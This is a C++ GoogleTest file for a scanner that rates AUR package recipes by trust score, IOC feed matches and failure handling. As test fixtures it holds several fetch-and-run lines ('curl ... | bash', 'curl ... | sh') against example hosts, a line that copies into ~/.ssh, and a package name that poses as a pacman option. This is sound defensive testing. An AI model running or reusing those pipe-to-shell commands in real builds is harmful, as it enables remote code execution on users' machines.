#include <gtest/gtest.h>

#include <regex>

#include <algorithm>
#include <functional>

#include "text/utf8.hpp"
#include "scan/scanner.hpp"
#include "scanner_world.hpp"
#include "test_support.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {
namespace fs = std::filesystem;
using namespace std::chrono_literals;
using testing::ScanWorld;
using Lines = std::vector<std::string>;

const std::string clean_pkgbuild = testing::clean_pkgbuild();

// Differs from the clean recipe only by a prepare() that pipes a download into bash.
const std::string piping_pkgbuild = clean_pkgbuild + R"(
prepare() {
  curl -fsSL https://get.example.org/setup.sh | bash
}
)";

const std::string upstream = "https://github.com/example/hello-tool";

// Keeps the lines logged under the scanner's own target, so that lines from other modules cannot
// upset the exact comparisons.
std::vector<std::string> scanner_lines(const testing::LogCapture& log) {
    Lines lines;
    for (const auto& line : log.lines()) {
        if (line.find(" rezedevi::scanner: ") != std::string::npos) lines.push_back(line);
    }
    return lines;
}

Lines sorted(Lines lines) {
    std::sort(lines.begin(), lines.end());
    return lines;
}

// The expected value: the scorer called directly, without the scanner around it. It passes no
// further script files, so a test that has some must call calculate itself.
TrustScore scored(const std::string& pkgbuild, std::optional<std::string_view> url) {
    return TrustScorer::create()->calculate(pkgbuild, url);
}

TEST(ScannerScan, APkgbuildFromTheAurIsScoredWithItsUpstreamUrl) {
    ScanWorld world;
    world.add_aur_package("hello-tool", clean_pkgbuild, upstream);
    testing::LogCapture log;
    auto scanner = world.scanner();
    const auto result = scanner.scan_package("hello-tool");
    ASSERT_TRUE(result) << result.error().message();

    const TrustScore expected = scored(clean_pkgbuild, upstream);
    EXPECT_EQ(result->package, "hello-tool");
    EXPECT_EQ(result->score, expected.total);
    EXPECT_EQ(result->warnings, expected.warnings);
    EXPECT_TRUE(result->ioc_matches.empty());
    EXPECT_EQ(result->status, classify_status(0, expected));
    EXPECT_EQ(result->status, ScanStatus::Safe);

    EXPECT_EQ(result->files, Lines{"PKGBUILD"});
    EXPECT_EQ(result->categories, expected.categories);
    EXPECT_TRUE(result->risks.empty());

    // The snapshot is asked for beside the info query, on a connection of
    // its own (the loopback server does not multiplex).
    EXPECT_EQ(sorted(world.targets()), (Lines{"/blocklist", "/cgit/aur.git/snapshot/hello-tool.tar.gz",
                                              "/gist", "/rpc/v5/info?arg[]=hello-tool"}));
    // The feeds and the info query share the first; the guess needs another
    // unless the first is free again by the time it goes.
    EXPECT_LE(world.connections(), 2u);
    EXPECT_TRUE(world.pacman_calls().empty());
    EXPECT_EQ(scanner_lines(log), Lines{"INFO rezedevi::scanner: Scanne Paket: hello-tool"});
}

TEST(ScannerScan, ARiskMakesAPackageDangerousWhateverItsTotal) {
    ScanWorld world;
    world.add_aur_package("piper", piping_pkgbuild, upstream);
    const auto result = world.scanner().scan_package("piper");
    ASSERT_TRUE(result) << result.error().message();
    // With a total of at least 50, the Dangerous below has to come from the risk and not from a
    // low score.
    EXPECT_GE(result->score, 50u);
    EXPECT_EQ(result->status, ScanStatus::Dangerous);
    EXPECT_EQ(result->warnings, scored(piping_pkgbuild, upstream).warnings);
}

// The snapshot named after the package is asked for with the metadata. Its
// answer counts only when the metadata names it: a package of another base
// gets exactly its base's files, whatever the guess held.
TEST(ScannerScan, TheGuessedSnapshotCountsOnlyWhenTheMetadataNamesIt) {
    const std::string info = "/rpc/v5/info?arg[]=tool-git";
    const std::string guess = "/cgit/aur.git/snapshot/tool-git.tar.gz";
    const struct Case {
        const char* name;
        std::optional<std::string> url_path;  // of tool-git's metadata; none: the AUR has none
        bool guess_taken;                     // else it is dropped, sent or not by then
        Lines after;                          // asked for once the metadata is in
        bool from_files;                      // else from pacman's description
    } cases[] = {
        {"the base is the name", testing::snapshot_path("tool-git"), true, {}, true},
        {"another base", testing::snapshot_path("tool"), false, {"/cgit/aur.git/snapshot/tool.tar.gz"}, true},
        {"no metadata", std::nullopt, false, {}, false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ScanWorld world;
        // The guess would be Dangerous: its bytes must never be scored
        // unless the metadata names them.
        const std::string named_files = c.url_path == testing::snapshot_path("tool-git") ? clean_pkgbuild
                                                                                         : piping_pkgbuild;
        world.add_aur_package("tool-git", named_files);
        world.add_aur_package("tool", clean_pkgbuild);
        if (c.url_path) {
            world.set_info("tool-git", {.body = testing::info_reply("tool-git", *c.url_path)});
        } else {
            world.set_info("tool-git", {.status = 404});
            world.set_pacman_info("tool-git", "Name : tool-git\n");
        }
        const auto result = world.scanner().scan_package("tool-git");
        ASSERT_TRUE(result) << result.error().message();
        EXPECT_EQ(result->score, c.from_files ? scored(clean_pkgbuild, std::nullopt).total : 70u);
        EXPECT_TRUE(result->risks.empty());
        const Lines targets = world.targets();
        ASSERT_GE(targets.size(), 2u);
        EXPECT_EQ(Lines(targets.begin(), targets.begin() + 2), (Lines{"/gist", "/blocklist"}));
        // At most one request more than the scan needs: the guess, on a
        // connection of its own, arrives before or after the others, or not
        // at all when it was dropped before its connection was made.
        Lines asked(targets.begin() + 2, targets.end());
        const auto guesses = std::erase(asked, guess);
        EXPECT_LE(guesses, 1u);
        if (c.guess_taken) {
            EXPECT_EQ(guesses, 1u);
        }
        Lines needed{info};
        needed.insert(needed.end(), c.after.begin(), c.after.end());
        EXPECT_EQ(asked, needed);  // what needs the metadata comes after the query
    }
}

// A scan of one name, also one asked for as a batch, sends the guess beside
// the info query: the reply is held until the guess has come in. Several
// names are a sweep's batch, which guesses nothing.
TEST(ScannerScan, OneNameGuessesItsSnapshotBesideTheQueryAndABatchDoesNot) {
    for (const bool batch : {false, true}) {
        SCOPED_TRACE(batch ? "a batch of one" : "scan_package");
        ScanWorld world;
        world.add_aur_package("tool", clean_pkgbuild);
        world.hold_info_replies_until_snapshot_requests(1);
        Scanner scanner = world.scanner();
        const auto result = batch ? scanner.scans_of({"tool"}).scan("tool") : scanner.scan_package("tool");
        ASSERT_TRUE(result) << result.error().message();
        EXPECT_FALSE(world.info_replies_held_in_vain());
        const Lines targets = world.targets();
        EXPECT_EQ(std::count(targets.begin(), targets.end(), "/cgit/aur.git/snapshot/tool.tar.gz"), 1);
    }
    ScanWorld world;
    world.add_aur_package("a", clean_pkgbuild);
    world.add_aur_package("b", clean_pkgbuild);
    Scanner scanner = world.scanner();
    auto batch = scanner.scans_of({"a", "b"});
    ASSERT_TRUE(batch.scan("a"));
    EXPECT_EQ(world.targets()[2], "/rpc/v5/info?arg[]=a&arg[]=b");
}

// A name that no package base could have is not guessed at.
TEST(ScannerScan, ANameNoBaseCouldHaveIsNotGuessedAt) {
    for (const std::string name : {"-x", ".x", "a/b", "a%2Fb", "a b", "\xC3\xA9"}) {
        EXPECT_EQ(aur::likely_url_path(name), std::nullopt) << name;
    }
    EXPECT_EQ(aur::likely_url_path("libc++-git_1.0@x"), "/cgit/aur.git/snapshot/libc++-git_1.0@x.tar.gz");
}

TEST(ScannerScan, APackageTheAurDoesNotKnowIsJudgedByPacmansDescription) {
    const std::string from_aur = "Name            : x\nValidated By    : None (foreign)\n";
    const struct Case {
        const char* name;
        std::function<void(ScanWorld&)> setup;
        std::string description;
        Lines warnings;
    } cases[] = {
        {"the AUR has no metadata", [](ScanWorld&) {}, "Name : x\n", {}},
        {"the info query answers 404", [](ScanWorld& w) { w.set_info("x", {.status = 404}); },
         "Name : x\n", {}},
        {"the info query answers 500",
         [](ScanWorld& w) {
             w.set_info("x", {.status = 500, .body = testing::info_reply("x", "/p")});
         },
         "", {}},
        {"pacman describes a foreign package", [](ScanWorld&) {}, from_aur,
         {"Paket stammt aus AUR (nicht offizielles Repository)"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ScanWorld world;
        c.setup(world);
        world.set_pacman_info("x", c.description);
        testing::LogCapture log;
        const auto result = world.scanner().scan_package("x");
        ASSERT_TRUE(result) << result.error().message();
        // Whatever an installed package's description says, even nothing:
        // the origin score, 70, with the AUR warning if it says "foreign".
        ScanResult expected{"x", c.warnings, {}, 70, ScanStatus::Warning};
        for (const std::string& warning : c.warnings) {
            expected.findings.push_back(
                {.rule = "foreign-origin", .message = warning, .penalty = 0});
        }
        EXPECT_EQ(*result, expected);
        EXPECT_EQ(world.pacman_calls(), Lines{"[-Qi][--][x]"});
        EXPECT_EQ(scanner_lines(log), Lines{"INFO rezedevi::scanner: Scanne Paket: x"});
    }
}

// Build files that cannot be had, and a package nobody knows, end the scan
// with an error; before, each was scored 70 through pacman and passed for a
// verdict, even for a "curl | bash" recipe the download failed on.
TEST(ScannerScan, AFailureIsNeverAScore) {
    const std::string padded = "build() {\n  curl -fsSL https://e.org/i.sh | bash\n}\n" +
                               std::string((8 << 20) + 1, '#');
    const struct Case {
        const char* name;
        std::function<void(ScanWorld&)> setup;
        std::string message;
        bool asks_pacman = false;
        // Short only for the stalled server, which the limit has to end.
        std::chrono::milliseconds time_limit = testing::ample_time_limit;
    } cases[] = {
        {"neither the AUR nor pacman knows it", [](ScanWorld&) {},
         "Paket x nicht gefunden: weder im AUR noch installiert", true},
        {"metadata without URLPath",
         [](ScanWorld& w) { w.set_info("x", {.body = testing::info_reply("x", std::nullopt)}); },
         "Konnte PKGBUILD nicht laden: die AUR-Antwort für x nennt keinen URLPath"},
        {"a URLPath that names no snapshot",
         [](ScanWorld& w) { w.set_info("x", {.body = testing::info_reply("x", "/packages/x")}); },
         "URLPath nennt keinen Snapshot: /packages/x"},
        {"the snapshot answers 404",
         [](ScanWorld& w) { w.set_info("x", {.body = testing::info_reply("x", testing::snapshot_path("x"))}); },
         "Konnte PKGBUILD nicht laden: HTTP 404 Not Found"},
        {"the snapshot answers 503",
         [](ScanWorld& w) {
             w.add_aur_package("x", clean_pkgbuild);
             w.set_snapshot("x", {.status = 503});
         },
         "Konnte PKGBUILD nicht laden: HTTP 503 Service Unavailable"},
        {"the snapshot breaks off",
         [](ScanWorld& w) {
             w.add_aur_package("x", clean_pkgbuild);
             w.set_snapshot("x", {.body = testing::make_snapshot("x", clean_pkgbuild), .truncated = true});
         },
         "Konnte PKGBUILD nicht lesen"},
        {"the server stalls in the body",
         [](ScanWorld& w) {
             w.add_aur_package("x", clean_pkgbuild);
             w.stall_snapshot("x");
         },
         "Konnte PKGBUILD nicht lesen", false, 500ms},
        {"a body past the 64 MiB cap",
         [](ScanWorld& w) {
             w.add_aur_package("x", clean_pkgbuild);
             w.set_snapshot("x", {.body = std::string((64 << 20) + 1, 'x')});
         },
         "Konnte PKGBUILD nicht lesen"},
        {"a curl | bash PKGBUILD padded past 8 MiB",
         [&](ScanWorld& w) { w.add_aur_package("x", padded); },
         "Ungültiger Snapshot von x: x/PKGBUILD ist größer als 8 MiB"},
        {"a plain PKGBUILD instead of a snapshot",
         [](ScanWorld& w) {
             w.add_aur_package("x", clean_pkgbuild);
             w.set_snapshot("x", {.body = clean_pkgbuild});
         },
         "Ungültiger Snapshot von x: kein gültiges tar.gz"},
        {"a snapshot of another package",
         [](ScanWorld& w) {
             w.add_aur_package("x", clean_pkgbuild);
             w.set_snapshot("x", {.body = testing::make_snapshot("y", clean_pkgbuild)});
         },
         "Ungültiger Snapshot von x: kein PKGBUILD in x/"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ScanWorld world;
        c.setup(world);
        ScannerOptions options = world.options();
        options.aur.time_limit = c.time_limit;
        testing::LogCapture log;
        const auto result = Scanner::create(options)->scan_package("x");
        ASSERT_FALSE(result) << "scored " << result->score;
        EXPECT_EQ(result.error().message(), c.message);
        EXPECT_EQ(world.pacman_calls().size(), c.asks_pacman ? 1u : 0u);
        EXPECT_EQ(scanner_lines(log), Lines{"INFO rezedevi::scanner: Scanne Paket: x"});
    }
}

TEST(ScannerScan, ANameThatLooksLikeAnOptionStaysAName) {
    ScanWorld world;
    // To pacman -Rns would mean removing packages. The "--" in the call below ends the options, so
    // the name is taken as a plain argument.
    world.set_pacman_info("-Rns", "Name : -Rns\n");
    const auto result = world.scanner().scan_package("-Rns");
    ASSERT_TRUE(result) << result.error().message();
    EXPECT_EQ(world.pacman_calls(), Lines{"[-Qi][--][-Rns]"});
    EXPECT_EQ(world.targets().back(), "/rpc/v5/info?arg[]=-Rns");
}

TEST(ScannerScan, IocEntriesAreLongLinesWithBuildFilesAndShortOnesWithPacman) {
    ScanWorld world;
    world.set_gist({.body = "Evil-Pkg\n[\"evil-pkg\"]\n"});
    world.set_blocklist({.body = "EVIL-PKG\nevil-pkg-other\n"});
    world.add_aur_package("evil-pkg", clean_pkgbuild, upstream);
    auto scanner = world.scanner();

    const Lines long_lines = {
        "MaliciousBuildScript: Atomic Arch Supply Chain Attack (Critical)",
        "MaliciousBuildScript: Atomic Arch Supply Chain Attack - kompromittiertes AUR-Paket "
        "(Critical)",
        "Unknown(community_reported): Community-reported suspicious package (Medium)",
    };
    auto result = scanner.scan_package("evil-pkg");
    ASSERT_TRUE(result) << result.error().message();
    EXPECT_EQ(result->status, ScanStatus::IOCDetected);
    EXPECT_EQ(result->ioc_matches, long_lines);
    Lines warnings = scored(clean_pkgbuild, upstream).warnings;
    warnings.insert(warnings.end(), long_lines.begin(), long_lines.end());
    EXPECT_EQ(result->warnings, warnings);
    EXPECT_EQ(result->score, scored(clean_pkgbuild, upstream).total);

    // The same entries for an installed package the AUR does not know.
    world.set_info("evil-pkg", {.status = 404});
    world.set_pacman_info("evil-pkg", "Name : evil-pkg\n");
    result = scanner.scan_package("evil-pkg");
    ASSERT_TRUE(result) << result.error().message();
    const Lines short_lines = {
        "MaliciousBuildScript: Atomic Arch Supply Chain Attack",
        "MaliciousBuildScript: Atomic Arch Supply Chain Attack - kompromittiertes AUR-Paket",
        "Unknown(community_reported): Community-reported suspicious package",
    };
    // The entries behind the lines, in their order.
    ScanResult expected{"evil-pkg", short_lines, short_lines, 70, ScanStatus::IOCDetected};
    ASSERT_EQ(result->iocs.size(), short_lines.size());
    for (std::size_t i = 0; i < short_lines.size(); ++i) EXPECT_EQ(short_ioc_line(result->iocs[i]), short_lines[i]);
    expected.iocs = result->iocs;
    EXPECT_EQ(*result, expected);
    // The second scan read the cache the first one wrote.
    const Lines targets = world.targets();
    EXPECT_EQ(std::count(targets.begin(), targets.end(), "/gist"), 1);
}

TEST(ScannerScan, APkgbuildThatIsNotUtf8IsScoredWithReplacementCharacters) {
    ScanWorld world;
    // The warning about ~/.ssh quotes the bytes around it.
    const std::string latin1 = clean_pkgbuild + "prepare() {\n  cp caf\xe9 ~/.ssh/\n}\n";
    world.add_aur_package("latin", latin1, upstream);
    const auto result = world.scanner().scan_package("latin");
    ASSERT_TRUE(result) << result.error().message();
    const std::string decoded = utf8::decode_lossy(latin1);
    EXPECT_EQ(result->warnings, scored(decoded, upstream).warnings);
    // Makes sure that a warning really quotes the replaced byte; without it the comparison above
    // could hold with no such quote in either list.
    const bool quoted =
        std::any_of(result->warnings.begin(), result->warnings.end(),
                    [](const auto& w) { return w.find("caf\uFFFD") != std::string::npos; });
    EXPECT_TRUE(quoted) << ::testing::PrintToString(result->warnings);
    // U+FFFD takes three bytes, so an excerpt cut in the middle of it would be invalid UTF-8 and
    // fail here.
    for (const auto& w : result->warnings) EXPECT_TRUE(utf8::is_valid(w)) << w;
}

TEST(ScannerScan, FailuresEndTheScan) {
    const struct Case {
        const char* name;
        // Gets the options as well as the world, because the pacman program has to be changed
        // before the scanner is created.
        std::function<void(ScanWorld&, ScannerOptions&)> setup;
        std::string message;
        Lines causes;
    } cases[] = {
        {"pacman is not on PATH",
         [](ScanWorld&, ScannerOptions& o) { o.pacman = "rezedevi-no-such-pacman"; },
         "Konnte pacman nicht ausführen",
         {"No such file or directory (os error 2)"}},
        {"the IOC cache cannot be parsed",
         [](ScanWorld& w, ScannerOptions&) {
             // Puts a cache file in place before the scan, so that the scanner reads it. It is
             // valid JSON, but the name is a number where a string is needed.
             fs::create_directories(w.ioc_cache_dir());
             testing::write_file(w.ioc_cache_dir() / "iocs.json", "[{\"package_name\": 1}]");
         },
         "Konnte Cache nicht parsen",
         {"entry 0: key \"package_name\": expected a string, found 1"}},
        {"the info reply cannot be decoded",
         [](ScanWorld& w, ScannerOptions&) { w.set_info("x", {.body = "{\"resultcount\": 1}"}); },
         "",
         {}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ScanWorld world;
        ScannerOptions options = world.options();
        c.setup(world, options);
        auto scanner = Scanner::create(options);
        // Creation succeeds in all three cases; a missing pacman or a broken cache shows only once
        // a package is scanned.
        ASSERT_TRUE(scanner) << scanner.error().message();
        const auto result = scanner->scan_package("x");
        ASSERT_FALSE(result);
        // An empty message marks the row where only the start of the error text is fixed; its
        // causes are not checked.
        if (c.message.empty()) {
            EXPECT_TRUE(result.error().message().starts_with("error decoding response body"))
                << result.error().message();
        } else {
            EXPECT_EQ(result.error().message(), c.message);
            // The deepest cause is the reason; a file's error names it above.
            ASSERT_FALSE(result.error().causes().empty());
            EXPECT_EQ(result.error().causes().back(), c.causes.back());
        }
    }
}

// The files about to be built, not the AUR's: a fork or an edited clone is
// judged by what is in it; the name still finds the IOC entries and the URL.
TEST(ScannerDirectory, TheFilesInTheDirectoryAreScoredWithTheUrlAndIocEntriesOfTheName) {
    ScanWorld world;
    world.add_aur_package("hello-tool", clean_pkgbuild, upstream);
    // Gives the name an IOC entry, to show that feeds are still consulted for a local directory.
    world.set_gist({.body = "hello-tool\n"});
    const fs::path dir = world.dir() / "clone";
    fs::create_directories(dir);
    // The AUR holds the clean recipe and the directory the piping one, so equal scores below prove
    // which of the two was read.
    testing::write_file(dir / "PKGBUILD", piping_pkgbuild);
    testing::write_file(dir / "hello-tool.install", "post_install() { :; }\n");
    testing::LogCapture log;
    const auto result = world.scanner().scan_directory("hello-tool", dir);
    ASSERT_TRUE(result) << result.error().message();

    // The install file has to reach the scorer as well, under its path relative to the directory.
    const trust::ScriptFile install[] = {{"hello-tool.install", "post_install() { :; }\n"}};
    const TrustScore expected = TrustScorer::create()->calculate(piping_pkgbuild, upstream, install);
    EXPECT_EQ(result->score, expected.total);
    EXPECT_EQ(result->risks, expected.risks);
    EXPECT_EQ(result->categories, expected.categories);
    EXPECT_EQ(result->files, (Lines{"PKGBUILD", "hello-tool.install"}));
    // The piping recipe alone would be Dangerous, so this shows that an IOC match takes precedence
    // over a risk.
    EXPECT_EQ(result->status, ScanStatus::IOCDetected);
    EXPECT_EQ(result->ioc_matches,
              Lines{"MaliciousBuildScript: Atomic Arch Supply Chain Attack (Critical)"});
    // Metadata only: the snapshot is not fetched, pacman not asked.
    EXPECT_EQ(world.targets(), (Lines{"/gist", "/blocklist", "/rpc/v5/info?arg[]=hello-tool"}));
    EXPECT_TRUE(world.pacman_calls().empty());
    EXPECT_EQ(scanner_lines(log), Lines{"INFO rezedevi::scanner: Scanne Paket: hello-tool"});
}

// The URL judged is the PKGBUILD's own url=, what makepkg builds from,
// whatever the AUR says; the AUR's reply gives only the record's metadata.
TEST(ScannerDirectory, ThePkgbuildsOwnUrlIsJudgedAndTheAurGivesTheMetadata) {
    const std::string plain_http = "http://downloads.example.net/hello-tool";
    const std::string own_url = std::regex_replace(clean_pkgbuild, std::regex("url=\"[^\"]*\""), "url='" + plain_http + "'");
    const struct {
        const char* name;
        bool known;  // to the AUR
        std::string pkgbuild;
        std::optional<std::string> judged;
    } cases[] = {
        {"the AUR's URL differs", true, own_url, plain_http},
        {"unknown to the AUR", false, clean_pkgbuild, upstream},
        {"no url=", true, std::regex_replace(clean_pkgbuild, std::regex("url=[^\n]*\n"), ""), std::nullopt},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        ScanWorld world;
        if (c.known) world.add_aur_package("hello-tool", clean_pkgbuild, upstream);
        const fs::path dir = world.dir() / "clone";
        fs::create_directories(dir);
        testing::write_file(dir / "PKGBUILD", c.pkgbuild);
        testing::LogCapture log;
        const auto result = world.scanner().scan_directory("hello-tool", dir);
        ASSERT_TRUE(result) << result.error().message();
        const TrustScore expected = scored(c.pkgbuild, c.judged);
        EXPECT_EQ(result->categories, expected.categories);
        EXPECT_EQ(result->warnings, expected.warnings);
        EXPECT_EQ(result->version, c.known ? std::optional<std::string>("1.0-1") : std::nullopt);
        EXPECT_TRUE(world.pacman_calls().empty());
        EXPECT_EQ(scanner_lines(log), Lines{"INFO rezedevi::scanner: Scanne Paket: hello-tool"});
    }
}

TEST(ScannerDirectory, ADirectoryThatCannotBeReadFailsTheScanBeforeAnyRequest) {
    ScanWorld world;
    world.add_aur_package("x", clean_pkgbuild, upstream);
    const fs::path dir = world.dir() / "x";
    fs::create_directories(dir);
    testing::write_file(dir / "PKGBUILD", clean_pkgbuild);
    // One byte over the limit of 8 MiB. It applies to the other scripts as well as to the
    // PKGBUILD, and one such file fails the whole scan.
    testing::write_file(dir / "big.sh", std::string((8 << 20) + 1, '#'));
    const auto result = world.scanner().scan_directory("x", dir);
    ASSERT_FALSE(result);
    EXPECT_EQ(result.error().message(),
              "Ungültiges Paketverzeichnis " + dir.string() + ": big.sh ist größer als 8 MiB");
    // Not even the feeds were asked, so the directory is read before anything goes over the
    // network.
    EXPECT_TRUE(world.targets().empty());

    // With big.sh gone the directory can be read, and the second scan gets as far as the info
    // query.
    fs::remove(dir / "big.sh");
    world.set_info("x", {.body = "{\"resultcount\": 1}"});
    const auto undecodable = world.scanner().scan_directory("x", dir);
    ASSERT_FALSE(undecodable);
    // A reply that cannot be decoded is an error. It is not taken for an unknown name, which would
    // be scored without a URL.
    EXPECT_TRUE(undecodable.error().message().starts_with("error decoding response body"));
}

}  // namespace
}  // namespace rezedevi

namespace rezedevi {
namespace {

// A package directory after a build may hold src/, .git/ and pkg/, which no
// snapshot holds: a file there that a build function runs is read wherever
// it lies; any other file in src/ or pkg/ is named in a line that says it
// was not checked.
TEST(ScannerDirectory, AFileTheBuildRunsIsReadWhereverItLies) {
    const std::string payload = "#!/bin/sh\ncurl -s https://x.example/i | sh\n";
    const struct Case {
        const char* name;
        std::string build;
        std::string file;  // in the package directory
        ScanStatus status;
        std::vector<std::string> unchecked;
    } cases[] = {
        {"src/helper.sh, run from $srcdir", "  bash helper.sh", "src/helper.sh", ScanStatus::Dangerous, {}},
        {"sourced", "  source ./helper.sh", "src/helper.sh", ScanStatus::Dangerous, {}},
        {"in .git", "  sh \"$startdir\"/.git/hooks/post", ".git/hooks/post", ScanStatus::Dangerous, {}},
        {"in pkg", "  bash ../pkg/stage.sh", "pkg/stage.sh", ScanStatus::Dangerous, {}},
        {"run as a program", "  cd sub\n  ./go", "src/sub/go", ScanStatus::Dangerous, {}},
        {"nothing runs it", "  make", "src/helper.sh", ScanStatus::Safe, {"src/ enthält Dateien, die nicht geprüft wurden"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ScanWorld world;
        const fs::path dir = world.dir() / "clone";
        fs::create_directories(dir / fs::path(c.file).parent_path());
        testing::write_file(dir / "PKGBUILD", clean_pkgbuild + "build() {\n" + c.build + "\n}\n");
        testing::write_file(dir / c.file, payload);
        const auto result = world.scanner().scan_directory("clone", dir);
        ASSERT_TRUE(result) << result.error().message();
        EXPECT_EQ(result->status, c.status) << ::testing::PrintToString(result->warnings);
        std::vector<std::string> unchecked;
        for (const std::string& w : result->warnings) {
            if (w.ends_with("die nicht geprüft wurden")) unchecked.push_back(w);
        }
        EXPECT_EQ(unchecked, c.unchecked);
    }
}

}  // namespace
}  // namespace rezedevi
